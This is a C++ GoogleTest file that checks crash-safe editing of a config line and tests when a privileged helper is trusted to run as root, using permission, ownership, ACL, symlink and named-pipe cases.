    setArgument(next, u"--file"_s, u"etc/"_s + QFileInfo(nextFile).fileName());
    setArgument(next, u"--line"_s, u"3"_s);
    setArgument(next, u"--hash"_s, Sha256::hex("export PATH"));
    const Run done = run(next);

    EXPECT_EQ(done.status, 0) << done.output.toStdString();
    EXPECT_EQ(text(FixtureFiles::read(nextFile)),
              text(QByteArray(nextNow).replace("\nexport PATH\n", "\n: # disabled by Brimvel 2026-03-01: export PATH\n")));
    if (killed.nextEditOfAnotherFile) {
        EXPECT_EQ(text(FixtureFiles::read(file)), text(now));
    }
    EXPECT_EQ(accessOf(file), access);
    QStringList kept = decoys;
    if (killed.oldFileWrittenAfterTheKill) {
        // The old file holds a line written nowhere else: it stays.
        kept = leftovers();
        ASSERT_EQ(kept.size(), decoys.size() + 1);
        for (const QString& name : kept) {
            if (!decoys.contains(name)) {
                EXPECT_EQ(text(FixtureFiles::read(folder + u'/' + name)), text(original + late));
            }
        }
    }
    EXPECT_EQ(leftovers(), kept);
    EXPECT_EQ(text(FixtureFiles::read(unmarked)), text(original));
}

INSTANTIATE_TEST_SUITE_P(
    Table, LineEditKilled,
    testing::Values(KilledEdit{"BeforeTheLastCheck", "before-check", original, false},
                    KilledEdit{"RightBeforeTheExchange", "before-rename", original, false},
                    KilledEdit{"RightAfterTheExchange", "after-rename", disabled, false},
                    KilledEdit{"BeforeTheLastCheckThenAnotherFileIsEdited", "before-check", original, false, true},
                    KilledEdit{"RightAfterTheExchangeThenAnotherFileIsEdited", "after-rename", disabled, false, true},
                    KilledEdit{"RightAfterTheExchangeWithALineWrittenToTheOldFile", "after-rename", disabled, true}),
    [](const testing::TestParamInfo<KilledEdit>& testCase) { return std::string(testCase.param.name); });

// Whether a helper may be run as root: only when no one but root can change it or any
// folder above it. The same answer from the application's own check and from the line
// the batch runs as root. Built where the folders above are root's (the build tree),
// so that each case shows its own reason.
struct Trust {
    const char* name;
    std::function<void(const QString& folder, const QString& helper)> prepare;
    bool trusted;
    bool needsAccessLists = false;  // the case sets an access control list
};

void PrintTo(const Trust& value, std::ostream* out)
{
    *out << value.name;
}

class HelperTrust : public testing::TestWithParam<Trust> {};

TEST_P(HelperTrust, OnlyWhatOnlyRootCanChangeIsRun)
{
    if (::geteuid() != 0)
        GTEST_SKIP() << "only root owns the folders a trusted helper lies in";
    const QString build = QFileInfo(AdministratorHelper::path()).path();
    if (!AdministratorHelper::onlyRootCanChange(build))
        GTEST_SKIP() << "the build tree is not root's own";
    QTemporaryDir dir(build + u"/trust-XXXXXX"_s);
    ASSERT_TRUE(dir.isValid());
    if (GetParam().needsAccessLists && !keepsAccessLists(dir.path()))
        GTEST_SKIP() << "the file system of " << build.toStdString() << " keeps no access control lists";
    ASSERT_TRUE(FixtureFiles::setMode(dir.path(), 0755));
    const QString folder = dir.filePath(u"libexec"_s);
    const QString helper = folder + u"/brimvel-admin"_s;
    ASSERT_TRUE(FixtureFiles::write(helper, "#!/bin/sh\necho ran\n"));
    ASSERT_TRUE(FixtureFiles::setMode(folder, 0755));
    ASSERT_TRUE(FixtureFiles::setMode(helper, 0755));
    GetParam().prepare(folder, helper);

    EXPECT_EQ(AdministratorHelper::onlyRootCanChange(helper), GetParam().trusted);
    QProcess shell;
    shell.start(u"/bin/sh"_s, {u"-c"_s, PrivilegedBatch::trustedHelperLine(helper, {})});
    ASSERT_TRUE(shell.waitForFinished(10'000));
    const QString output = QString::fromUtf8(shell.readAllStandardOutput()).trimmed();
    if (GetParam().trusted) {
        EXPECT_EQ(shell.exitCode(), 0);
        EXPECT_EQ(output, u"ran"_s);
    } else {
        EXPECT_NE(shell.exitCode(), 0);
        EXPECT_EQ(output, PrivilegedBatch::untrustedHelperMarker());
    }
}

void chownPath(const QString& path, quint32 owner)
{
    ASSERT_EQ(::lchown(QFile::encodeName(path).constData(), owner, owner), 0);
}

INSTANTIATE_TEST_SUITE_P(
    Table, HelperTrust,
    testing::Values(
        Trust{"RootsOwn", [](const QString&, const QString&) {}, true},
        Trust{"WritableByItsGroup", [](const QString&, const QString& helper) { FixtureFiles::setMode(helper, 0775); },
              false},
        Trust{"WritableByAnyone", [](const QString&, const QString& helper) { FixtureFiles::setMode(helper, 0757); },
              false},
        Trust{"OwnedByAUser", [](const QString&, const QString& helper) { chownPath(helper, 1000); }, false},
        Trust{"InAFolderAnyoneMayWrite", [](const QString& folder, const QString&) { FixtureFiles::setMode(folder, 0777); },
              false},
        Trust{"InAFolderWhereOnlyOwnersRename",
              [](const QString& folder, const QString&) { FixtureFiles::setMode(folder, 01777); }, true},
        Trust{"AStickyFileThatAnyoneMayWrite",
              [](const QString&, const QString& helper) { FixtureFiles::setMode(helper, 01757); }, false},
        Trust{"InAFolderOfAUser", [](const QString& folder, const QString&) { chownPath(folder, 1000); }, false},
        Trust{"ALink",
              [](const QString& folder, const QString& helper) {
                  QFile::rename(helper, folder + u"/real"_s);
                  QFile::link(folder + u"/real"_s, helper);
              },
              false},
        Trust{"WithAnAccessControlList",
              [](const QString&, const QString& helper) {
                  // user::rwx, user 1000 rwx, group::r-x, mask::r-x, other::r-x: the mode stays
                  // 0755, and a list on a helper is refused whatever it says.
                  const unsigned char acl[] = {2, 0, 0, 0, 1, 0, 7, 0, 255, 255, 255, 255, 2, 0, 7, 0, 232, 3, 0, 0,
                                               4, 0, 5, 0, 255, 255, 255, 255, 16, 0, 5, 0, 255, 255, 255, 255,
                                               32, 0, 5, 0, 255, 255, 255, 255};
                  ASSERT_EQ(::setxattr(QFile::encodeName(helper).constData(), "system.posix_acl_access", acl,
                                       sizeof acl, 0),
                            0);
              },
              false, true},
        // A default list lets no one change the folder itself, but gives whatever is made in
        // it later (a helper put back, a folder above it made anew) an access list: the
        // line refuses it ("+" after the mode), and so does the application.
        Trust{"InAFolderWithADefaultAccessControlList",
              [](const QString& folder, const QString&) {
                  setList(folder, "system.posix_acl_default", defaultListNamingAUser);
              },
              false, true},
        Trust{"AFolderAboveWithADefaultAccessControlList",
              [](const QString& folder, const QString&) {
                  setList(QFileInfo(folder).path(), "system.posix_acl_default", defaultListNamingAUser);
              },
              false, true},
        Trust{"ANamedPipeInItsPlace",
              [](const QString&, const QString& helper) {
                  QFile::remove(helper);
                  ASSERT_TRUE(FixtureFiles::makeFifo(helper));
                  FixtureFiles::setMode(helper, 0755);
              },
              false}),
    [](const testing::TestParamInfo<Trust>& testCase) { return std::string(testCase.param.name); });

} // namespace
